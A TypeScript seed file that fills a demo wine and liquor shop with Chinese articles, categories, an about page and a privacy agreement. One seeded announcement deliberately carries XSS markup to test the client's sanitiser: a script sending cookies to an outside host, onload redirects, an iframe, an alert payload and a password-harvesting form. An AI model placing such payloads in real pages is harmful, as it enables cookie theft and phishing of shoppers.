import type { Transaction } from "kysely";
import { articlePictureFile } from "../lib/picture-paths.ts";
import type { ShopSchema } from "./schema.ts";

/**
 * The demo shop's articles, written the way a shop's editors write them: pasted markup with `font` tags,
 * spans and paragraphs with styles of their own, pictures given by relative paths in several folders and
 * by web addresses of partners, and one announcement pasted from an old web page with its scripts and
 * handlers still in it. The server keeps all of it as written; the client sanitises what it shows.
 */

const DAY = 24 * 3600;
const UPLOAD_FOLDER = "images/upload/Image/";
/** Pictures that partners host themselves; the demo cannot reach them, so their alt text shows. */
const PARTNER_PICTURES = "media.korvessa.example/estates/fontaine/";

export interface ArticleSeedOptions {
  now: number;
  /** The about page's fixed id, which the home screen's advert and the about screen ask for. */
  aboutArticleId: number;
}

interface SeedArticle {
  title: string;
  /** The body, given the article's id, which names its pictures. */
  body: (id: number) => string;
  ageDays: number;
  /** A draft: not listed and not shown. */
  draft?: boolean;
}

interface SeedCategory {
  name: string;
  articles: readonly SeedArticle[];
  subs?: readonly SeedCategory[];
}

/** An article picture's relative address, in the upload folder unless another folder is given. */
function picture(articleId: number, index: number, folder = UPLOAD_FOLDER): string {
  return `${folder}${articlePictureFile(articleId, index)}`;
}

function plain(...paragraphs: string[]): (id: number) => string {
  return () => paragraphs.map((text) => `<p>${text}</p>`).join("");
}

/** A short article with one picture and a styled line, as most of the shop's articles are. */
function illustrated(lead: string, note: string, ...more: string[]): (id: number) => string {
  return (id) =>
    [
      `<p>${lead}</p>`,
      `<p><img src="${picture(id, 1)}" alt="配图"></p>`,
      `<p style="text-indent:2em;line-height:1.2">${note}</p>`,
      ...more.map((text) => `<p>${text}</p>`),
    ].join("");
}

const GRAPES: readonly (readonly [grape: string, colour: string, taste: string, serve: string])[] = [
  ["赤霞珠", "红", "黑醋栗与雪松的气息，单宁坚实，适合陈年", "16–18°C"],
  ["梅洛", "红", "李子与巧克力的柔和果味，单宁圆润", "15–17°C"],
  ["黑皮诺", "红", "樱桃与蘑菇的香气，酒体轻盈而细腻", "14–16°C"],
  ["西拉", "红", "黑胡椒与黑莓的辛香，酒体饱满", "16–18°C"],
  ["马尔贝克", "红", "紫罗兰与黑李子，颜色深沉", "16–18°C"],
  ["歌海娜", "红", "草莓与白胡椒，酒精感温暖", "15–17°C"],
  ["丹魄", "红", "皮革与烟草，常在橡木桶中久陈", "16–18°C"],
  ["桑娇维塞", "红", "酸樱桃与番茄叶，酸度明亮", "15–17°C"],
  ["内比奥罗", "红", "玫瑰与焦油，单宁与酸度都很高", "17–18°C"],
  ["仙粉黛", "红", "果酱般的浓郁果味，带甜香料", "15–17°C"],
  ["品丽珠", "红", "青椒与红莓，清新芬芳", "14–16°C"],
  ["佳美", "红", "香蕉与红莓的活泼果香，宜年轻时饮用", "12–14°C"],
  ["蛇龙珠", "红", "中国产区常见，带青草与红果气息", "15–17°C"],
  ["马瑟兰", "红", "花香馥郁，近年在宁夏、新疆表现出色", "16–18°C"],
  ["小味儿多", "红", "颜色极深，常作调配增色", "16–18°C"],
  ["霞多丽", "白", "苹果与黄油，橡木桶陈酿后更显圆润", "10–12°C"],
  ["长相思", "白", "青草与百香果，酸度爽脆", "8–10°C"],
  ["雷司令", "白", "青柠与蜂蜜，陈年后出现汽油味", "8–10°C"],
  ["琼瑶浆", "白", "荔枝与玫瑰，香气浓烈", "8–10°C"],
  ["白诗南", "白", "榅桲与蜂蜡，从干型到甜型都有", "9–11°C"],
  ["维欧尼", "白", "杏与金银花，口感油润", "10–12°C"],
  ["赛美蓉", "白", "柠檬与羊毛脂，是贵腐甜酒的主角", "9–11°C"],
  ["灰皮诺", "白", "梨与杏仁，清爽易饮", "8–10°C"],
];

const GRAPE_ARTICLES: SeedArticle[] = GRAPES.map(([grape, colour, taste, serve], index) => ({
  title: `葡萄品种小课堂：${grape}`,
  ageDays: 2 + index * 3,
  body: (id) =>
    [
      `<p>${grape}是常见的${colour}葡萄品种：${taste}。</p>`,
      `<p><img src="${picture(id, 1)}" alt="${grape}"></p>`,
      `<p>侍酒温度：<span style="color:#b0263b;font-weight:bold">${serve}</span></p>`,
      `<p style="text-indent:2em;font-size:13px">在本店搜索“${grape}”，可以找到更多这一品种的酒款。</p>`,
    ].join(""),
}));

/** Everything a rich body can hold, in one article. */
const ESTATE_VISIT: SeedArticle = {
  title: "探访 Fontaine 酒庄：从葡萄园到酒窖",
  ageDays: 1,
  body: (id) =>
    [
      '<p style="text-align:center;font-size:22px;line-height:1.1;width:60%">勃艮第南部的 Fontaine 酒庄，已经酿酒四代。</p>',
      `<p><img src="${picture(id, 1)}" width="120" height="68" style="width:120px;height:68px;float:right" alt="酒庄外景"></p>`,
      '<p>庄主说，好酒<font color="#b0263b" size="5" face="KaiTi">七分靠葡萄园</font>，三分靠酿酒师。</p>',
      '<p><span style="font-size:28px;color:#7a1f2b;letter-spacing:4px">葡萄园</span>里种着霞多丽和黑皮诺，',
      "采收全靠人工，每一串都要经过分拣台。</p>",
      `<p><img src="/${picture(id, 2, "uploads/2026/11/")}" alt="采收季"></p>`,
      `<p><img src="https://${PARTNER_PICTURES}cellar.svg" alt="酒窖（酒庄供图）"></p>`,
      `<p><img src="http://${PARTNER_PICTURES}barrels.svg" alt="橡木桶（酒庄供图）"></p>`,
      "<pre>品鉴笔记\n颜色：浅金\n香气：白花、柑橘、烤面包\n余味：悠长</pre>",
      `<p><img src="../pictures/${articlePictureFile(id, 3)}" alt="酒庄主人"></p>`,
      '<p style="font-family:serif;margin-left:3em">Fontaine 在法语里是“泉水”的意思，酒庄门前至今还有一眼老泉。</p>',
      "<p>庄主推荐的搭配：一杯霞多丽，配一块意大利 fontina 奶酪。</p>",
    ].join(""),
};

/**
 * An announcement pasted from the shop's old web page, with what such pages carry: a tracking script,
 * inline handlers (one naming a command of the app), script addresses, a frame, a style sheet and a
 * form. The shopper should see its text and its picture and nothing else of it.
 */
const PASTED_ANNOUNCEMENT: SeedArticle = {
  title: "春节期间发货安排",
  ageDays: 20,
  body: (id) =>
    [
      "<p>各位顾客：春节期间（2月9日至2月17日）暂停发货，2月18日起按下单顺序陆续发出。</p>",
      '<script>document.cookie="tracked=1";fetch("https://stats.korvessa.example/c?"+document.cookie)</script>',
      "<p onclick=\"gourl('spp3','结算')\">节前最后发货日为2月8日，请提前下单。</p>",
      `<p><img src="${picture(id, 1)}" onload="location.href='https://stats.korvessa.example/'" alt="春节发货安排"></p>`,
      "<p><a href=\"javascript:bmBtn('9em')\">查看物流网点</a> · ",
      "<span onclick=\"showImg('https://stats.korvessa.example/x.svg')\">节日礼盒</span></p>",
      '<iframe src="https://stats.korvessa.example/frame.html"></iframe>',
      "<style>body{display:none}</style>",
      '<svg width="1" height="1" onload="alert(1)"><circle r="1"/></svg>',
      '<form action="https://stats.korvessa.example/form" method="post"><input name="pwd" placeholder="登录密码"><button>领取红包</button></form>',
      "<p>祝大家新春快乐！</p>",
    ].join(""),
};

const PAYMENT_AND_DELIVERY: SeedArticle[] = [
  ["支持哪些支付方式", "下单时可选择在线支付或货到付款，在线支付在支付页面完成。"],
  ["货到付款说明", "部分城市支持货到付款，结算页会显示是否可选。"],
  ["账户余额与积分抵扣", "结算时可使用账户余额和积分，积分每100分抵1元。"],
  ["红包使用规则", "每笔订单限用一个红包，红包不找零、不兑现。"],
  ["配送范围与运费", "全国大部分地区可送达，订单满199元免运费。"],
  ["发货时间", "工作日16点前付款的订单当天发货，其余次日发货。"],
  ["门店自提", "选择门店自提的订单，到货后会以短信通知提货。"],
  ["物流跟踪", "发货后可在订单详情里查看物流单号。"],
  ["酒类运输包装", "每瓶酒都有独立防震包装，整箱另加外箱。"],
  ["签收注意事项", "签收前请当面检查外包装，破损可拒收。"],
].map(([title, text], index) => ({
  title: title as string,
  ageDays: 30 + index * 5,
  body: plain(text as string),
}));

/** Top categories in the order the shop shows them; 店铺公告 has no sub categories, 活动预告 no articles yet. */
const CATEGORIES: readonly SeedCategory[] = [
  {
    name: "购物指南",
    articles: [],
    subs: [
      {
        name: "新手上路",
        articles: [
          { title: "注册与登录", ageDays: 90, body: plain("用手机号注册后，即可用手机号或用户名登录。") },
          {
            title: "如何挑选第一瓶葡萄酒",
            ageDays: 60,
            body: illustrated("先从果味充足、单宁柔和的酒款开始。", "不必迷信年份，适饮期更重要。"),
          },
          { title: "收藏与比价", ageDays: 45, body: plain("在商品页点“收藏”，之后可在会员中心查看。") },
        ],
      },
      { name: "支付与配送", articles: PAYMENT_AND_DELIVERY },
      {
        name: "售后服务",
        articles: [
          { title: "退换货政策", ageDays: 80, body: plain("未开封商品签收后7天内可申请退货。") },
          { title: "破损包赔", ageDays: 70, body: plain("运输途中破损的商品，拍照反馈后补发或退款。") },
        ],
      },
    ],
  },
  {
    name: "品鉴课堂",
    articles: [],
    subs: [
      {
        name: "葡萄酒",
        articles: [
          ...GRAPE_ARTICLES,
          {
            title: "葡萄品种小课堂：待发布",
            ageDays: 0,
            draft: true,
            body: plain("这一篇还在写。"),
          },
        ],
      },
      {
        name: "白酒",
        articles: [
          {
            title: "白酒香型入门",
            ageDays: 12,
            body: (id) =>
              [
                '<p>常见的香型有<font color="red">酱香、浓香、清香</font>和米香。</p>',
                `<p><img src="${picture(id, 1)}" alt="香型"></p>`,
                '<p><span style="font-weight:bold;font-size:20px">酱香</span>细腻幽雅，空杯留香持久。</p>',
              ].join(""),
          },
          { title: "白酒的储存", ageDays: 40, body: plain("避光、恒温、直立存放，瓶口可用生料带缠封。") },
          { title: "如何辨别纯粮酿造", ageDays: 75, body: plain("看执行标准：GB/T 10781 为固态法白酒。") },
        ],
      },
      {
        name: "洋酒",
        articles: [
          {
            title: "威士忌的产区",
            ageDays: 25,
            body: illustrated("苏格兰、爱尔兰、美国和日本各有风格。", "艾雷岛以泥煤味闻名。"),
          },
          {
            title: "白兰地等级 VS、VSOP、XO",
            ageDays: 55,
            body: plain("等级代表桶陈的最短年限，XO 至少十年。"),
          },
        ],
      },
    ],
  },
  {
    name: "店铺公告",
    articles: [
      PASTED_ANNOUNCEMENT,
      {
        title: "会员日：每月18日",
        ageDays: 5,
        body: illustrated("每月18日会员下单享双倍积分。", "活动商品以页面标注为准。"),
      },
      { title: "新品上架：精酿啤酒专区", ageDays: 9, body: plain("二十余款国产精酿已经上架。") },
      { title: "理性饮酒倡议", ageDays: 100, body: plain("理性饮酒，未成年人请勿饮酒，酒后请勿驾车。") },
    ],
  },
  {
    name: "资讯",
    articles: [],
    subs: [
      {
        name: "酒庄探访",
        articles: [
          ESTATE_VISIT,
          {
            title: "贺兰山东麓酒庄行",
            ageDays: 33,
            body: illustrated("宁夏贺兰山东麓日照充足、昼夜温差大。", "这里的赤霞珠果香浓郁。"),
          },
        ],
      },
      { name: "活动预告", articles: [] },
    ],
  },
];

const ABOUT: SeedArticle = {
  title: "关于 Korvessa",
  ageDays: 120,
  body: (id) =>
    [
      '<p style="text-indent:2em">Korvessa 是一家专注酒类的网上商城，经营白酒、葡萄酒、洋酒、啤酒、黄酒和礼盒，全部商品由品牌方或正规经销商直供。</p>',
      `<p><img src="${picture(id, 1)}" style="width:200px" alt="Korvessa 仓库"></p>`,
      '<p>我们的承诺：<span style="color:#c00;font-size:18px">正品保障 · 破损包赔 · 七天无理由退货</span></p>',
      '<p><font color="#7a1f2b">订购热线：4008-820-520</font>（每天 9:00–21:00）</p>',
      "<p>理性饮酒，未成年人请勿饮酒。</p>",
    ].join(""),
};

const AGREEMENT: SeedArticle = {
  title: "用户注册及使用APP隐私协议",
  ageDays: 200,
  body: () =>
    [
      "<p><strong>一、协议的接受</strong></p>",
      "<p>您在注册 Korvessa 账号前，请仔细阅读本协议。点击“注册”即表示您同意本协议的全部内容。</p>",
      "<p><strong>二、账号</strong></p>",
      "<p>注册需要有效的手机号码和短信验证码。您应妥善保管密码，因密码泄露造成的损失由您自行承担。</p>",
      "<p><strong>三、未成年人</strong></p>",
      '<p style="color:#c00">本店不向未满十八周岁的人士销售酒类商品。</p>',
      "<p><strong>四、个人信息</strong></p>",
      "<p>我们只收集完成订单所必需的信息：手机号码、收货人、收货地址。这些信息不会出售给任何第三方。</p>",
      "<p>使用“短信分享给朋友”时，您选择的联系人号码只交给手机的短信应用，不会发送到本店的服务器。</p>",
      "<p><strong>五、协议的修改</strong></p>",
      "<p>协议修改后会在本页公布，继续使用即视为接受修改后的协议。</p>",
    ].join(""),
};

/** Article ids from 1 in seeding order, leaving out the about page's fixed id. */
class ArticleIds {
  private next = 1;
  constructor(private readonly reserved: number) {}
  claim(): number {
    if (this.next === this.reserved) this.next++;
    return this.next++;
  }
}

async function insertArticle(
  trx: Transaction<ShopSchema>,
  article: SeedArticle,
  { id, catId, now }: { id: number; catId: number | null; now: number },
): Promise<void> {
  await trx
    .insertInto("articles")
    .values({
      article_id: id,
      cat_id: catId,
      title: article.title,
      content: article.body(id),
      add_time: now - article.ageDays * DAY - ((id * 7919) % DAY),
      click_count: (id * 131) % 2000,
      is_open: article.draft ? 0 : 1,
    })
    .execute();
}

/** Builds the article categories, the articles, the about page and the registration agreement. */
export async function insertArticles(
  trx: Transaction<ShopSchema>,
  options: ArticleSeedOptions,
): Promise<void> {
  const { now, aboutArticleId } = options;
  const ids = new ArticleIds(aboutArticleId);
  const addCategory = async (category: SeedCategory, parentId: number | null, position: number) => {
    const { cat_id } = await trx
      .insertInto("article_cats")
      .values({ parent_id: parentId, cat_name: category.name, sort_order: position })
      .returning("cat_id")
      .executeTakeFirstOrThrow();
    for (const article of category.articles)
      await insertArticle(trx, article, { id: ids.claim(), catId: cat_id, now });
    for (const [index, sub] of (category.subs ?? []).entries()) await addCategory(sub, cat_id, index + 1);
  };
  for (const [index, top] of CATEGORIES.entries()) await addCategory(top, null, index + 1);

  await insertArticle(trx, ABOUT, { id: aboutArticleId, catId: null, now });
  const agreementId = ids.claim();
  await insertArticle(trx, AGREEMENT, { id: agreementId, catId: null, now });
  await trx
    .insertInto("shop_pages")
    .values([
      { page: "about", article_id: aboutArticleId },
      { page: "agreement", article_id: agreementId },
    ])
    .execute();
}
